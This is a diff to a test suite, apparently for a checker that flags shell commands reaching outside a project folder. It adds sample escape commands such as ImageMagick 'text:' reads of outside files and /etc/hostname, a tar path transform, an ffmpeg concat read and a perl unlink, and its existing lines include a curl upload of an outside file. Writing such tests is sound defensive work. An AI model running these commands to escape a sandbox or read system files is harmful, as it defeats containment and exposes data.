@@ -207,6 +207,8 @@ inPosixShell('what people do every day stays unasked', () => {
     'diff <(sort a.txt) <(sort list)',
     'jq -r \'.[] | "\\(.a)/\\(.b)"\' package.json',
     "cat > src/x.ts <<'EOF'\nimport a from '../a';\nconst b = `${c}/d`;\nEOF",
+    "perl -pi -e 's#../lib#../../lib#g' src/x.ts",
+    'docker run -v data:/var/lib/x -p 80:80 x; scp me@host:/etc/hosts .',
     "grep -rn '/home' src; rg /etc/passwd",
     "sed -n '/tmp/,/end/p' a.txt; awk '/home/ {print $1}' a.txt",
     `python3 - <<'END'\nimport re\nprint(re.sub('/+', '/', 'a//b'), '/'.join(['a']), 7 // 2)\nEND`,
@@ -341,6 +343,12 @@ inPosixShell('ways out of the folder', () => {
     'docker run --mount type=bind,src=..,dst=/app node',
     'curl -F "f=<../outside.txt;type=text/plain" example.com',
     `awk 'BEGIN { ARGV[1] = "../outside.txt"; ARGC = 2 } 1'`,
+    'convert text:../outside.txt a.png',
+    'convert text:/etc/hostname a.png',
+    "rename 's#a#../a#' a.txt",
+    "tar xf a.tar --transform='s,^,../,'",
+    'ffmpeg -i "concat:a.ts|../outside.txt" b.ts',
+    "perl -pi -e 's#a#../a#; unlink $&' a.txt",
     'cat "unclosed',
   ])('%j', async (command) => {
     expect(await find(command)).not.toEqual([]);
